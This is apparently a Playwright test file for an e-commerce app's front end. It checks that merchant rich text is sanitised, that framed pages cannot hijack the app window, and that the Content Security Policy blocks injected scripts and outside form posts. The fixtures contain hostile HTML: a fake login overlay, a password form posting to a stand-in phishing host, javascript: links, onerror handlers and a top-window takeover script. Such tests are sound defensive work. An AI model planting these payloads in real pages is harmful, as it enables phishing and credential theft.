import { expect, test, type Page } from '@playwright/test'

// Content an attacker or a careless merchant controls: rich text, framed documents, injected script.

const HOSTILE_HTML = [
  '<style>#app{visibility:hidden}</style>',
  '<h2>冷链说明</h2><p>全程<strong>零下18度</strong></p>',
  '<div data-test="cover" style="position:fixed;inset:0;z-index:2147483647;background:#fff">登录已过期 ',
  '<a data-test="fake-login" href="https://phish.example/login">重新登录</a></div>',
  '<form action="https://phish.example/steal"><input name="password"><button>提交</button></form>',
  '<iframe src="https://phish.example/frame"></iframe><object data="https://phish.example/o"></object>',
  '<embed src="https://phish.example/e">',
  '<a data-test="script-link" href="javascript:window.hostileRan=1">点我</a>',
  '<ul><li>带鱼</li></ul><table><tr><td>规格</td></tr></table>',
  '<img src="https://img.example/pic.png" alt="冻品" onerror="window.hostileRan=1">',
].join('')

/** What the service's rich text may draw, and what it leaves of the hostile parts. */
async function expectOnlyTheDocument(page: Page, outlet: ReturnType<Page['locator']>) {
  await expect(outlet.locator('h2')).toHaveText('冷链说明')
  await expect(outlet.locator('strong')).toHaveText('零下18度')
  await expect(outlet.locator('li')).toHaveText('带鱼')
  await expect(outlet.locator('td')).toHaveText('规格')
  await expect(outlet.locator('img')).toHaveAttribute('src', 'https://img.example/pic.png')
  await expect(outlet.locator('style, form, input, button, iframe, object, embed, [style]')).toHaveCount(0)
  await expect(outlet.locator('a[href^="javascript"]')).toHaveCount(0)
  await expect(outlet.locator('[data-test], [onerror]')).toHaveCount(0)
  // The app stays visible and nothing covers it.
  await expect(page.locator('#app')).toBeVisible()
  expect(await page.evaluate(() => getComputedStyle(document.getElementById('app')!).visibility)).toBe('visible')
  const fixed = await outlet.evaluate(root =>
    [...root.querySelectorAll('*')].some(e => getComputedStyle(e).position === 'fixed'),
  )
  expect(fixed).toBe(false)
}

/** Taps a drawn link: it opens outside the app (a new window), and the app's own window stays put. */
async function expectLinkOpensOutside(page: Page, outlet: ReturnType<Page['locator']>) {
  const before = page.url()
  await page
    .context()
    .route('https://phish.example/**', route =>
      route.fulfill({ status: 200, contentType: 'text/html', body: '<p>outside</p>' }),
    )
  const popup = page.waitForEvent('popup')
  await outlet.getByText('重新登录').click()
  expect((await popup).url()).toBe('https://phish.example/login')
  await outlet.getByText('点我').click()
  await page.waitForTimeout(200)
  expect(page.url()).toBe(before)
  expect(await page.evaluate(() => (window as unknown as { hostileRan?: number }).hostileRan)).toBeUndefined()
}

async function openApp(page: Page, address: string) {
  await page.goto(address)
  await expect(page.locator('#splash')).toHaveCount(0)
}

test.describe('rich text from the service', () => {
  test('an article draws only its text and pictures, and its links open outside', async ({ page }) => {
    await page.route('**/buyer/other/article/*', route =>
      route.fulfill({ json: { success: true, code: 200, result: { id: '3', content: HOSTILE_HTML } } }),
    )
    await openApp(page, '/#/pages/passport/article?id=3&title=平台规则')
    const outlet = page.locator('[data-route="pages/passport/article"] [data-test=rich-text]')
    await expectOnlyTheDocument(page, outlet)
    await expectLinkOpensOutside(page, outlet)
  })

  test('a goods introduction draws only its text and pictures, and its links open outside', async ({ page }) => {
    const res = await page.request.get('/buyer/goods/sku?pageNumber=1&pageSize=1')
    const [offer] = ((await res.json()) as { result: { records: { id: string; goodsId: string }[] } }).result.records
    await page.route('**/buyer/goods/sku/*/*', async route => {
      const answer = await route.fetch()
      const body = (await answer.json()) as { result: Record<string, unknown> }
      await route.fulfill({ response: answer, json: { ...body, result: { ...body.result, intro: HOSTILE_HTML } } })
    })
    await openApp(page, `/#/pages/product/goods?id=${offer.id}&goodsId=${offer.goodsId}`)
    const outlet = page.locator('[data-route="pages/product/goods"] [data-test=intro] [data-test=rich-text]')
    await expectOnlyTheDocument(page, outlet)
    await expectLinkOpensOutside(page, outlet)
  })
})

test.describe('the web view', () => {
  // A framed document that tries to take the app's window over, at once and on a tap (a tap gives
  // a frame of another origin the right to navigate the top window unless the sandbox withholds it).
  const HIJACK = `<p>framed</p><button onclick="takeOver()">go</button><script>
    function takeOver() {
      try { top.location.href = 'https://phish.example/took-over' } catch (e) {}
      try { window.top.location.hash = '#/pages/tabbar/user/my' } catch (e) {}
      try { parent.document.body.innerHTML = 'taken' } catch (e) {}
    }
    takeOver()
  </script>`

  for (const [kind, address] of [
    ['another origin', 'https://other.example/doc'],
    ['the app origin', '/hostile-frame.html'],
  ] as const) {
    test(`a document of ${kind} cannot change the app's address`, async ({ page, baseURL }) => {
      const src = address.startsWith('/') ? `${baseURL}${address}` : address
      const tookOver: string[] = []
      await page.route('https://phish.example/**', route => {
        tookOver.push(route.request().url())
        return route.fulfill({ status: 200, contentType: 'text/html', body: 'taken' })
      })
      await page.route(src, route => route.fulfill({ status: 200, contentType: 'text/html', body: HIJACK }))
      await openApp(page, `/#/pages/tabbar/home/web-view?src=${src}`)
      const frame = page.frameLocator('[data-test=web-view-frame]')
      await expect(frame.locator('p')).toHaveText('framed')
      await frame.locator('button').click()
      await page.waitForTimeout(500)
      expect(new URL(page.url()).hash).toBe(`#/pages/tabbar/home/web-view?src=${src}`)
      expect(tookOver).toEqual([])
      await expect(page.locator('[data-route="pages/tabbar/home/web-view"]')).toBeVisible()
    })
  }
})

test('the built page refuses an inline script a test injects', async ({ page }) => {
  const violations: string[] = []
  page.on('console', msg => {
    if (/Content Security Policy/.test(msg.text())) violations.push(msg.text())
  })
  await openApp(page, '/#/pages/tabbar/home/index')
  await page.evaluate(() => {
    const script = document.createElement('script')
    script.textContent = 'window.injectedRan = 1'
    document.body.appendChild(script)
    const handler = document.createElement('img')
    handler.setAttribute('onerror', 'window.injectedRan = 2')
    handler.src = 'data:,broken'
    document.body.appendChild(handler)
  })
  await page.waitForTimeout(300)
  expect(await page.evaluate(() => (window as unknown as { injectedRan?: number }).injectedRan)).toBeUndefined()
  expect(violations.length).toBeGreaterThan(0)
})

test('the built page sends no form to another address', async ({ page, baseURL }) => {
  await openApp(page, '/#/pages/tabbar/home/index')
  const refused = page.evaluate(
    () =>
      new Promise<string>(resolve => {
        document.addEventListener('securitypolicyviolation', e => resolve(e.effectiveDirective))
        const form = document.createElement('form')
        form.method = 'post'
        form.action = 'https://elsewhere.example/collect'
        document.body.appendChild(form)
        form.submit()
      }),
  )
  expect(await refused).toBe('form-action')
  // The app is still there. (Playwright awaits the refused navigation, so no locator here.)
  await page.waitForTimeout(300)
  expect(await page.evaluate(() => document.querySelector('[data-route="pages/tabbar/home/index"]') !== null)).toBe(
    true,
  )
  expect(new URL(page.url()).origin).toBe(new URL(baseURL!).origin)
})
